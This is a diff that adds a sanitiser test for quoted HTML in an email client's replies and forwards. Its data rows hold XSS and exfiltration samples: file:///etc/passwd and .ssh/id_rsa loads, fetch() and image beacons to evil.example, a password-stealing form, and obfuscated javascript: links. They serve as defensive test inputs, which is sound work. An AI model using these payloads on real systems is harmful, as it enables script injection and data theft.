@@ -110,6 +110,8 @@ class TestMessageFiles : public QObject
     void openedRow_attachmentIsReadOnlyFromDownloads();
     void writtenRow_picturesAndFilesComeBackOnlyWhenTheUsersOwn();
     void pictureSwappedForALinkAfterItCameBack_isNotSent();
+    void quote_keepsFormattingAndNothingThatRunsOrLoads_data();
+    void quote_keepsFormattingAndNothingThatRunsOrLoads();
 };
 
 namespace {
@@ -408,6 +410,133 @@ void TestMessageFiles::pictureSwappedForALinkAfterItCameBack_isNotSent()
     QVERIFY(!carries(mime, kSecret));
     QVERIFY(!mime.contains(secretDir.toUtf8()));
     QCOMPARE(out.attachmentCount(), 0);
+}
+
+void TestMessageFiles::quote_keepsFormattingAndNothingThatRunsOrLoads_data()
+{
+    QTest::addColumn<QString>("html");
+    QTest::addColumn<QStringList>("absent");  // compared without case
+    QTest::addColumn<QStringList>("present"); // as written
+    const auto list = [](std::initializer_list<const char*> items) {
+        QStringList out;
+        for (const char* i : items)
+            out << QString::fromUtf8(i);
+        return out;
+    };
+    QTest::newRow("frame on a local file")
+        << QStringLiteral("<p>see</p><iframe src=\"file:///etc/passwd\"></iframe><frameset><frame "
+                          "src=\"file:///etc/shadow\"></frameset>")
+        << list({"<iframe", "<frame", "file:", "/etc/"}) << list({"<p>see</p>"});
+    QTest::newRow("style sheet links")
+        << QStringLiteral(
+               "<head><link rel=\"stylesheet\" href=\"file:///home/u/.ssh/id_rsa\"><link rel=stylesheet "
+               "href=\"http://evil.example/s.css\"><base "
+               "href=\"http://evil.example/\"></head><body>text</body>")
+        << list({"<link", "<base", "file:", "evil.example"}) << list({"text"});
+    QTest::newRow("scripts and handlers")
+        << QStringLiteral(
+               "<body onload=\"go()\"><script>fetch('http://evil.example/x')</script><div onclick=\"go()\" "
+               "onmouseover=go()>hover</div><img src=\"x.png\" onerror=\"new "
+               "Image().src='http://evil.example/b'\">"
+               "<!--[if IE]><script>go()</script><![endif]--></body>")
+        << list({"<script", "onload", "onclick", "onmouseover", "onerror", "evil.example", "fetch("})
+        << list({"<div>hover</div>"});
+    QTest::newRow("remote loads")
+        << QStringLiteral("<img src=\"http://evil.example/t.gif\" width=1><div "
+                          "style=\"background:url(http://evil.example/b.png)\">a</div>"
+                          "<table background=\"http://evil.example/t.png\"><tr><td style=\"background-image: "
+                          "u\\72l('//evil.example/c')\">b</td>"
+                          "</tr></table><style>@import url(http://evil.example/s.css);</style><video "
+                          "poster=\"http://evil.example/p.jpg\">"
+                          "</video><img srcset=\"http://evil.example/2x.png 2x\">")
+        << list({"evil.example", "url(", "@import", "<style", "<video", "background=", "srcset"})
+        << list({"<div>a</div>", "<td>b</td>"});
+    QTest::newRow("forms and objects")
+        << QStringLiteral(
+               "<form action=\"http://evil.example/steal\" method=post>Password: <input type=password "
+               "name=pw>"
+               "<button "
+               "formaction=\"http://evil.example/b\">Go</button><textarea>t</textarea><select><option>o"
+               "</option></select></form><object data=\"file:///etc/passwd\"></object><embed "
+               "src=\"http://evil.example/x.swf\">"
+               "<applet code=\"x.class\"></applet>")
+        << list({"<form", "<input", "<button", "<textarea", "<select", "<object", "<embed", "<applet",
+                 "evil.example", "file:"})
+        << list({"Password: "});
+    QTest::newRow("links that run or read")
+        << QStringLiteral(
+               "<a href=\"javascript:alert(1)\">one</a><a href=\"jav&#x09;ascript:alert(2)\">two</a><a "
+               "href=\" "
+               "JAVASCRIPT:alert(3)\">three</a><a href=\"data:text/html,<script>alert(4)</script>\">four</a>"
+               "<a href=\"file:///etc/passwd\">five</a><a href=\"vbscript:x\">six</a>")
+        << list({"javascript", "ascript:", "data:", "file:", "vbscript", "alert("})
+        << list({"<a>one</a>", "<a>two</a>", "<a>three</a>", "<a>four</a>", "<a>five</a>", "<a>six</a>"});
+    QTest::newRow("foreign content and refresh")
+        << QStringLiteral(
+               "<meta http-equiv=\"refresh\" content=\"0;url=http://evil.example/\"><svg "
+               "onload=\"alert(1)\"><script>alert(2)"
+               "</script><a xlink:href=\"javascript:alert(3)\"><text>s</text></a></svg><math><mtext><img "
+               "src=x "
+               "onerror=alert(4)></mtext></math>after")
+        << list({"refresh", "<svg", "<math", "onload", "onerror", "alert(", "xlink"}) << list({"after"});
+    QTest::newRow("markup hidden in text and attributes")
+        << QStringLiteral(
+               "<p title=\"&quot;&gt;&lt;script&gt;alert(1)&lt;/script&gt;\">&lt;iframe "
+               "src=file:///etc/passwd&gt;</p>"
+               "<xmp><script>alert(2)</script></xmp><noscript><img src=x onerror=alert(3)></noscript>")
+        << list({"<script", "<iframe", "onerror", "<img"})
+        << list({"&lt;iframe src=", "&lt;script&gt;alert(2)&lt;/script&gt;"});
+    QTest::newRow("ordinary formatting")
+        << QStringLiteral("<html><head><title>t</title></head><body bgcolor=\"#fff\"><h2>Hello</h2><p "
+                          "align=\"center\"><b>bold</b> "
+                          "<i>it</i> <u>u</u> <s>gone</s><br>next</p><table border=\"1\" "
+                          "cellpadding=\"2\"><tr><th>H</th><td "
+                          "style=\"color: #c00; font-weight: bold\" "
+                          "colspan=\"2\">red</td></tr></table><ul><li>item</li></ul><ol start=\"3\">"
+                          "<li>three</li></ol><a href=\"https://example.org/page?a=1&amp;b=2\" "
+                          "target=\"_blank\" id=\"x\">link</a> "
+                          "<a href=\"mailto:ann@example.org\">mail</a> <a "
+                          "href=\"HTTP://example.org/\">caps</a><font color=\"blue\" "
+                          "face=\"Arial\" size=\"2\">f</font><blockquote>quoted</blockquote><pre>\n  "
+                          "code\n</pre>Grüße &amp; &lt;3"
+                          "<img src=\"data:image/png;base64,iVBORw0KGgo=\" alt=\"dot\"></body></html>")
+        << list({"<title", "<head", "<html", "<body", "target=", "id="})
+        << list({"<h2>Hello</h2>",
+                 "<p align=\"center\"><b>bold</b> <i>it</i> <u>u</u> <s>gone</s><br>next</p>",
+                 "<table border=\"1\" cellpadding=\"2\"><tbody><tr><th>H</th>",
+                 "<td style=\"color: #c00; font-weight: bold\" colspan=\"2\">red</td>",
+                 "<ul><li>item</li></ul>", "<ol start=\"3\"><li>three</li></ol>",
+                 "<a href=\"https://example.org/page?a=1&amp;b=2\">link</a>",
+                 "<a href=\"mailto:ann@example.org\">mail</a>", "<a href=\"HTTP://example.org/\">caps</a>",
+                 "<font color=\"blue\" face=\"Arial\" size=\"2\">f</font>", "<blockquote>quoted</blockquote>",
+                 "<pre>\n  code\n</pre>", "Grüße &amp; &lt;3",
+                 "<img src=\"data:image/png;base64,iVBORw0KGgo=\" alt=\"dot\">"});
+}
+
+// What a reply or forward quotes goes out under the user's name: nothing of it may run, load or read a file;
+// what the message said and how it looked stays.
+void TestMessageFiles::quote_keepsFormattingAndNothingThatRunsOrLoads()
+{
+    QFETCH(QString, html);
+    QFETCH(QStringList, absent);
+    QFETCH(QStringList, present);
+    Store s;
+    MessageRows::insert(*s.dm->Inbox,
+                        {{QStringLiteral("Number"), 1},
+                         {QStringLiteral("Ran"), 4242},
+                         {QStringLiteral("FromEmailAddress"), QStringLiteral("ann@example.org")},
+                         {QStringLiteral("Subject"), QStringLiteral("hostile")},
+                         {QStringLiteral("Msg"), html}});
+    s.dm->Inbox->first();
+    for (const ReplyKind kind : {ReplyKind::Reply, ReplyKind::ReplyToAll, ReplyKind::Forward}) {
+        const QString body = replyStart(*s.dm->Inbox, kind, tempFolder()).pendingHtml;
+        // Only the quote: the header block above it is ours.
+        const QString quote = body.mid(body.indexOf(QLatin1String("</span></p><br>")) + 15);
+        for (const QString& a : absent)
+            QVERIFY2(!quote.contains(a, Qt::CaseInsensitive), qPrintable(a + u'\n' + quote));
+        for (const QString& p : present)
+            QVERIFY2(quote.contains(p), qPrintable(p + u'\n' + quote));
+    }
 }
 
 QV_TEST_MAIN(TestMessageFiles)
